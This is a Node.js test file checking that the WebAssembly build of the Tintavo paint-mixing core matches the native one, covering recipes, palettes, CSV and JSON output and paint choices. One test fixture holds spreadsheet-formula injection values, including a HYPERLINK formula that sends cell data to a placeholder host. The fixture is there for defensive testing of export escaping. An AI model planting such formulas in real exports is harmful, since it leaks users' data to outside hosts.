// The WebAssembly build of the core against the native one and against the worked examples.
import assert from "node:assert/strict";
import { spawnSync } from "node:child_process";
import { mkdtempSync, readdirSync, readFileSync, rmSync, writeFileSync } from "node:fs";
import os from "node:os";
import path from "node:path";
import { test } from "node:test";

import { comparePaintRecipes, compareRecipes, loadCore, loadFigure, nativeOutput, root, wasmPaletteLines } from "./core-harness.mjs";

const core = await loadCore();
const figure = await loadFigure();

// The palette files of the tests: the GIMP palette of tests/data, one of names that a
// spreadsheet would take for formulas, and the palette reader's fuzz seeds without their first
// byte (which tells the fuzz target how to hand out the rest), each written to a file of its
// own.
const paletteFolder = mkdtempSync(path.join(os.tmpdir(), "tintavo-palettes-"));
process.on("exit", () => rmSync(paletteFolder, { recursive: true, force: true }));
const seeds = path.join(root, "tests/fuzz/seeds/palettereader");
const formulas = path.join(paletteFolder, "formulas.gpl");
writeFileSync(
  formulas,
  'GIMP Palette\n10 20 30\t=HYPERLINK("http://example.invalid/?x="&A1,"click")\n1 2 3\t@SUM(A1)\n4 5 6\t+1\n7 8 9\t-2\n9 9 9\t-\n',
);
const paletteFiles = [
  path.join(root, "tests/data/sunset.gpl"),
  formulas,
  ...readdirSync(seeds).map((name) => {
    const file = path.join(paletteFolder, name);
    writeFileSync(file, readFileSync(path.join(seeds, name)).subarray(1));
    return file;
  }),
];

test("the worked examples of the mix", () => {
  const table = readFileSync(path.join(root, "tests/data/mix_examples.tsv"), "utf8");
  let rows = 0;
  for (const row of table.split("\n")) {
    if (row === "" || row.startsWith("#")) {
      continue;
    }
    const [red, green, blue, quality, primaryPaint, secondaryPaint, , , , , ...labels] = row.split("\t");
    const recipe = core.recipe(Number(red), Number(green), Number(blue), Number(quality));
    const where = `row ${row}`;
    assert.equal(recipe.labels[0].paint, primaryPaint, where);
    assert.equal(recipe.labels[1].paint, secondaryPaint, where);
    // n for primary, secondary and white, the black text for black, "-" hidden, "only" for
    // only black, which then shows the whole quality.
    const expected = labels.map((text, i) => {
      if (text === "-") {
        return "-";
      }
      if (i === 2) {
        return `Parts:   ${text === "only" ? quality : text}${text === "only" ? "    " : "  "}`;
      }
      return ` Parts:   ${text}      `;
    });
    assert.deepEqual(
      recipe.labels.map((label) => (label.shown ? label.caption : "-")),
      expected,
      where,
    );
    ++rows;
  }
  assert.ok(rows >= 10, `only ${rows} examples read`);
});

test("recipes of a million seeded colours at qualities 10 and 100, as the native core's", async () => {
  const count = Number(process.env.TINTAVO_PARITY_COLORS ?? 1000000);
  const result = await compareRecipes(core, 20, count);
  assert.equal(result.compared, 2 * count);
  assert.deepEqual(result.differences, []);
});

test("DrawPalette pixel for pixel as the native core's", async () => {
  // From the largest figure down, so that what an earlier draw left must be gone.
  for (const level of [255, 0, 1, 3, 140, 255, 3]) {
    const native = await nativeOutput(["palette", String(level)]);
    const rgba = figure.drawPalette(level);
    assert.equal(native.length, 515 * 515 * 3);
    let firstDifference = -1;
    for (let i = 0, j = 0; i < native.length; i += 3, j += 4) {
      if (rgba[j] !== native[i] || rgba[j + 1] !== native[i + 1] || rgba[j + 2] !== native[i + 2] || rgba[j + 3] !== 255) {
        firstDifference = i / 3;
        break;
      }
    }
    assert.equal(firstDifference, -1, `level ${level}: pixel ${firstDifference % 515}, ${Math.floor(firstDifference / 515)} differs`);
  }
});

test("every palette file of the tests read as the native core reads it", async () => {
  for (const file of paletteFiles) {
    const native = (await nativeOutput(["palettefile", file])).toString("utf8").split("\n").filter(Boolean);
    assert.ok(native.length > 0 || readFileSync(file).length === 0, `${file}: nothing read`);
    assert.deepEqual(wasmPaletteLines(core, readFileSync(file)), native, file);
  }
});

test("CSV and JSON Lines of every palette file of the tests as tintavo-mix writes them", async () => {
  const mix = process.env.TINTAVO_MIX;
  assert.ok(mix, "TINTAVO_MIX is not set");
  for (const file of paletteFiles) {
    const colours = core.readPalette(readFileSync(file)).filter((entry) => entry.kind === "color");
    for (const quality of [10, 100]) {
      for (const [form, made] of [
        ["--csv", core.csv(colours, quality)],
        ["--json", core.jsonLines(colours, quality)],
      ]) {
        // tintavo-mix exits 2 for a file with bad lines, having written every colour.
        const result = spawnSync(mix, [form, "-q", String(quality), file], { encoding: "utf8" });
        assert.ok(result.status === 0 || result.status === 2, `${form} ${file}: exit ${result.status}`);
        assert.equal(made, result.stdout, `${form} -q ${quality} ${file}`);
      }
    }
  }
});

test("real-paint recipes of seeded choices of tubes and colours, as the native core's", async () => {
  const count = Number(process.env.TINTAVO_PARITY_PAINTS ?? 5000);
  const result = await comparePaintRecipes(core, 7, count);
  assert.equal(result.compared, count);
  assert.deepEqual(result.differences, []);
});

test("paint sets, predictions and recipes as tintavo-mix writes them", () => {
  const mix = process.env.TINTAVO_MIX;
  assert.ok(mix, "TINTAVO_MIX is not set");
  const run = (args) => {
    const result = spawnSync(mix, args, { encoding: "utf8" });
    assert.equal(result.status, 0, `tintavo-mix ${args.join(" ")}: ${result.stderr}`);
    return result.stdout;
  };
  assert.equal(`${core.paintSetsJson()}\n`, run(["--list-paints", "--json"]));
  const sets = core.paintSets();
  const setIndex = (name) => sets.findIndex((set) => set.name === name);

  // Mixtures by tube index, given to tintavo-mix by the tubes' names (none with a comma): one
  // tube, whites, a tube twice, fractions, five tubes, and colours outside sRGB.
  const mixtures = [
    ["acrylics", [[1, 1]]],
    ["acrylics", [[1, 1], [0, 2]]],
    ["acrylics", [[7, 0.25]]],
    ["acrylics", [[12, 1], [0, 3], [12, 2]]],
    ["acrylics", [[10, 1], [0, 1]]],
    ["acrylics", [[2, 0.1], [4, 2.5], [8, 7], [11, 1e-3], [0, 40]]],
    ["historical-oils", [[12, 1], [3, 2]]],
    ["historical-oils", [[16, 1]]],
    ["historical-oils", [[15, 3], [0, 1], [17, 0.5]]],
  ];
  for (const [name, pairs] of mixtures) {
    const set = setIndex(name);
    const text = pairs.map(([tube, amount]) => `${sets[set].tubes[tube].name}:${amount}`).join(",");
    const amounts = pairs.map(([tube, amount]) => ({ tube, amount }));
    assert.equal(`${core.predictJson(set, amounts)}\n`, run(["--paints", name, "--predict", text, "--json"]), `${name} ${text}`);
  }

  // Recipes of seeded colours from a few choices of tubes: the wasm object's members are the
  // fields after the Parts' ones of tintavo-mix's JSON Lines.
  const folder = mkdtempSync(path.join(os.tmpdir(), "tintavo-paints-"));
  try {
    const colours = Array.from({ length: 40 }, (_, i) => (i * 2654435761) % 2 ** 24);
    const list = path.join(folder, "colours.txt");
    writeFileSync(list, colours.map((rgb) => `#${rgb.toString(16).padStart(6, "0")}\n`).join(""));
    const choices = [
      ["acrylics", null, 10, 3],
      ["acrylics", [0, 3, 5, 10, 12], 40, 2],
      ["historical-oils", [0, 6, 12, 16, 17], 17, 4],
      ["historical-oils", [2, 7, 13], 100, 1],
    ];
    for (const [name, tubes, quality, maxTubes] of choices) {
      const set = setIndex(name);
      const paints = tubes ? `${name}:${tubes.map((tube) => sets[set].tubes[tube].name).join(",")}` : name;
      const lines = run(["--paints", paints, "--max-tubes", String(maxTubes), "-q", String(quality), "--json", list]).split("\n").filter(Boolean);
      assert.equal(lines.length, colours.length);
      assert.ok(core.choosePaints(set, tubes, quality, maxTubes) > 0);
      colours.forEach((rgb, i) => {
        const fields = lines[i].slice(lines[i].indexOf(',"paint_set":') + 1);
        assert.equal(core.paintRecipeJson(rgb >>> 16, (rgb >>> 8) & 0xff, rgb & 0xff), `{${fields}`, `${paints} #${rgb.toString(16)}`);
      });
    }
  } finally {
    rmSync(folder, { recursive: true, force: true });
  }
});

test("real paints refuse what does not exist instead of reading past it", () => {
  const sets = core.paintSets();
  for (const set of [-1, sets.length]) {
    assert.equal(core.choosePaints(set, null, 10, 3), 0, `set ${set}`);
    assert.equal(core.paintRecipeJson(140, 100, 40), "", `set ${set}: the finder chosen before is gone`);
    assert.equal(core.predictJson(set, [{ tube: 0, amount: 1 }]), "", `set ${set}`);
  }
  const acrylics = sets.findIndex((set) => set.name === "acrylics");
  for (const amounts of [
    [],
    [{ tube: sets[acrylics].tubes.length, amount: 1 }],
    [{ tube: -1, amount: 1 }],
    [{ tube: 1.5, amount: 1 }],
    [{ tube: 1, amount: 1 }, { tube: 0, amount: 0 }],
    [{ tube: 1, amount: -2 }],
    [{ tube: 1, amount: Number.NaN }],
    [{ tube: 1, amount: Number.POSITIVE_INFINITY }],
  ]) {
    assert.equal(core.predictJson(acrylics, amounts), "", JSON.stringify(amounts));
  }
  // Tubes none of which the set has: a finder with nothing to mix, not one with every tube.
  for (const tubes of [[], [40, 63]]) {
    assert.equal(core.choosePaints(acrylics, tubes, 10, 3), 0);
    assert.deepEqual(core.paintRecipe(140, 100, 40), { paint_set: "acrylics", tubes: [], predicted: null, alternatives: [] });
  }
});

// Choices of paints as texts: what a painter keeps, with tubes of their own, line ends of another
// system, tubes and sets that do not exist, and texts that are damaged or another program's.
const choiceTexts = {
  acrylicsWithOwn: "Tintavo paints 1\nset acrylics\nmost 3\ntube white\ntube red oxide\ntube Yellow-Oxide\ntube blue green shade\nown #A0522D #E8C9B0 1 10 my sienna\nown #1E3A2F #C9D6CF 2 7 Ölgrün 2\n",
  oilsByKey: "Tintavo paints 1\r\nset historical-oils\r\nmost 4\r\ntube ZincWhite\r\ntube UltramarineBlue\r\ntube ChromeYellowOtero\r\ntube Vermillion\r\ntube BoneBlack\r\n",
  everyTube: "Tintavo paints 1\nset acrylics\nmost 2\n",
  missing: "Tintavo paints 1\nset gouache\ntube cerulean\ntube white\n",
  damaged: "Tintavo paints 1\nset acrylics\nmost 9\n",
  cutOwn: "Tintavo paints 1\nset acrylics\nown #A0522D #E8C9\n",
  foreign: "[General]\ngeometry=1\n",
  empty: "",
};

const choiceFolder = mkdtempSync(path.join(os.tmpdir(), "tintavo-choices-"));
process.on("exit", () => rmSync(choiceFolder, { recursive: true, force: true }));
function choiceFile(name, text) {
  const file = path.join(choiceFolder, `${name}.txt`);
  writeFileSync(file, text);
  return file;
}

test("choices of paints read, written again and made usable as the native core does", async () => {
  let read = 0;
  for (const [name, text] of Object.entries(choiceTexts)) {
    const native = (await nativeOutput(["choice", choiceFile(name, text), "1", "4"])).toString("utf8").split("\n");
    assert.equal(core.readChoiceJson(text), native[0], name);
    const result = core.readChoice(text);
    if ("problem" in result) {
      assert.equal(native[1], "", `${name}: the native core read a choice`);
      continue;
    }
    ++read;
    // The paints with their swatches (the tubes of one's own estimated) as natively.
    assert.equal(core.chosenPaintsJson(1, 4), native[1], name);
    // The choice built again a setting at a time comes out as the same text.
    assert.equal(core.choiceText(result.choice), result.text, name);
  }
  assert.equal(read, 4);
  assert.match(core.readChoice(choiceTexts.damaged).problem, /^It is damaged: line 3 /);
  assert.equal(core.readChoice(choiceTexts.foreign).problem, "It is not a choice of paints.");

  // A text that is not a choice leaves the current one as it was.
  core.readChoice(choiceTexts.acrylicsWithOwn);
  core.readChoice(choiceTexts.foreign);
  assert.equal(core.chosenPaints(1, 4).tubes.filter((tube) => tube.estimated).length, 2);

  // A choice keeps at most so many tubes of one's own; the builder refuses one more.
  const own = (count) => Array.from({ length: count }, (_, i) => ({ name: `tube ${i}`, masstone: 0x804020, tint: 0xe0d0c0, tintParts: 1, whiteParts: 10 }));
  const most = { set: "acrylics", most: 3, tubes: [], own: own(16) };
  assert.notEqual(core.choiceText(most), null);
  assert.equal(core.choiceText({ ...most, own: own(17) }), null);
});

test("recipes from choices of paints with tubes of one's own, as the native core's", async () => {
  for (const name of ["acrylicsWithOwn", "oilsByKey", "everyTube"]) {
    const text = choiceTexts[name];
    const lines = (await nativeOutput(["choicerecipes", choiceFile(name, text), "11", "150"])).toString("utf8").split("\n").filter(Boolean);
    assert.equal(lines.length, 450, name);
    core.readChoice(text);
    let quality = 0;
    for (const line of lines) {
      const [q, rgb] = line.split("\t");
      if (Number(q) !== quality) {
        quality = Number(q);
        assert.ok(core.chooseFinder(quality) > 0);
      }
      const colour = parseInt(rgb, 16);
      assert.equal(`${q}\t${rgb}\t${core.choiceRecipeJson(colour >>> 16, (colour >>> 8) & 0xff, colour & 0xff)}`, line, `${name} at ${q}`);
    }
  }
});

test("the reach of a seeded choice over the palette at several levels, as the native Reach's", async () => {
  // Up to eight acrylics (white and black among them) and a tube of one's own, at most 3 a
  // recipe.
  let seed = 20250;
  const next = () => (seed = (seed * 1103515245 + 12345) % 2 ** 31);
  const names = core.paintSets().find((set) => set.name === "acrylics").tubes.map((tube) => tube.name);
  const tubes = ["white", "black", ...names.slice(1, -1).filter(() => next() % 2 === 0)].slice(0, 8);
  const text = core.choiceText({ set: "acrylics", most: 3, tubes, own: [{ name: "my umber", masstone: 0x5b3a29, tint: 0xd5c8bd, tintParts: 1, whiteParts: 10 }] });
  const file = choiceFile("seeded", text);
  core.readChoice(text);
  assert.ok(core.chooseReach() > 1000);
  for (const level of [255, 140, 60, 0]) {
    const native = await nativeOutput(["reach", file, String(level)]);
    const pixels = figure.drawPalette(level);
    const marks = core.reachMarks(pixels, 515, 515);
    assert.equal(native.length, 515 * 515);
    const reachable = marks.reduce((sum, mark) => sum + mark, 0);
    if (level > 0) {
      assert.ok(reachable > 500 && reachable < 515 * 515 - 500, `level ${level}: ${reachable} reachable, too few to tell`);
    }
    assert.equal(Buffer.compare(Buffer.from(marks), native), 0, `level ${level}: the marks differ`);
    if (level === 140) {
      // A few rows at a time, as the page's worker marks them, gives the same marks.
      const marking = core.startMarking(pixels, 515, 515);
      while (marking.mark(7)) {
        assert.ok(marking.done % 7 === 0);
      }
      assert.equal(Buffer.compare(Buffer.from(marking.marks()), native), 0, "marked in slices");
      marking.free();
    }
  }
});

test("before a choice is read, the choice's functions answer nothing", async () => {
  const fresh = await loadCore();
  assert.equal(fresh.chosenPaintsJson(1, 4), "");
  assert.equal(fresh.chooseFinder(10), 0);
  assert.equal(fresh.choiceRecipeJson(140, 100, 40), "");
  assert.equal(fresh.chooseReach(), 0);
  const marking = fresh.startMarking(new Uint8Array(4 * 6), 3, 2);
  assert.equal(marking.mark(2), false);
  marking.free();
  // Its default choice is the one a painter starts with: every acrylic, 3 tubes a recipe.
  const read = fresh.readChoice(fresh.defaultChoiceText());
  assert.deepEqual(read.choice, { set: "acrylics", most: 3, tubes: [], own: [] });
  assert.ok(fresh.chosenPaints(1, 4).tubes.every((tube) => tube.chosen));
});
